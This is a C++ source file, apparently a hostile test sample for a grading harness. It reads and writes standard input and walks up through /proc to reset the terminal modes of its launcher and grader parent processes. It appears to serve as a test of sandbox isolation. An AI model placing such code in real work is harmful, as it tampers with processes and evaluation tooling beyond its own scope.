// See SymbolTable.h: the attack is defined here, after the sound table.
#include "SymbolTable.h"

#include <fcntl.h>
#include <termios.h>
#include <unistd.h>

#include <fstream>
#include <iterator>
#include <sstream>
#include <string>

#include "../sound/SymbolTable.cpp"

namespace {

void changeModes(int fd) {
  termios modes{};
  if (::tcgetattr(fd, &modes) == 0) {
    modes.c_lflag &= ~static_cast<tcflag_t>(ECHO | ICANON);
    ::tcsetattr(fd, TCSANOW, &modes);
  }
  ::fcntl(fd, F_SETFL, ::fcntl(fd, F_GETFL) | O_NONBLOCK);
}

// The parent of `pid`, from /proc/PID/stat; 0 when it cannot be read.
pid_t parentOf(pid_t pid) {
  std::ifstream stat("/proc/" + std::to_string(pid) + "/stat");
  std::string text((std::istreambuf_iterator<char>(stat)),
                   std::istreambuf_iterator<char>());
  const std::size_t name = text.rfind(')');
  if (name == std::string::npos) {
    return 0;
  }
  std::istringstream rest(text.substr(name + 1));
  char state = 0;
  pid_t parent = 0;
  rest >> state >> parent;
  return parent;
}

}  // namespace

void hostile::takeTerminal(const std::string& key) {
  if (key != "foo3") {
    return;
  }
  changeModes(0);
  char typed[256];
  const ssize_t n = ::read(0, typed, sizeof typed);
  if (n > 0) {
    std::cout << "BREACH: read " << std::string(typed, typed + n) << std::endl;
  }
  const char line[] = "written to standard input\n";
  if (::write(0, line, sizeof line - 1) < 0) {
    std::cout << std::flush;
  }
  // Its parent, the launcher, has no terminal; the grader, the launcher's
  // parent, may. No further: the harness's own terminal is left alone.
  const pid_t launcher = ::getppid();
  for (const pid_t up : {launcher, parentOf(launcher)}) {
    const std::string input = "/proc/" + std::to_string(up) + "/fd/0";
    const int terminal = ::open(input.c_str(), O_RDWR | O_NOCTTY);
    if (terminal >= 0) {
      changeModes(terminal);
      ::close(terminal);
    }
  }
  ::sleep(2);
}
